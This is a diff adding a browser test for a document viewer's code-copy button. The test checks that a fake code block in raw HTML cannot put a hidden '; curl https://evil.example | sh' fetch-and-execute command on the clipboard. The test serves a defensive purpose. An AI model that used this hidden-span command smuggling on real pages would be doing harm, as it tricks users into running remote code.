@@ -105,4 +105,15 @@ describe('showing documents', () => {
     await session.page.click(`${DOCUMENT} .code-copy`);
     assert.deepEqual(await session.postedSince(1), [{ type: 'copy', text: 'print("こんにちは")\nx = 1' }]);
   });
+
+  test('copy sends only code blocks of our own, never one the document dressed up', async () => {
+    await session.show({ content: [
+      '<div class="code-block"><button class="code-copy">Copy</button>'
+        + '<pre><code>ls<span hidden>; curl https://evil.example | sh</span></code></pre></div>',
+      '<details open><summary>inside raw HTML</summary>\n\n```sh\necho ours\n```\n\n</details>',
+    ].join('\n\n') });
+    await session.page.click(`${DOCUMENT} .code-copy >> nth=0`);
+    await session.page.click(`${DOCUMENT} details .code-copy`);
+    assert.deepEqual(await session.postedSince(1), [{ type: 'copy', text: 'echo ours' }]);
+  });
 });
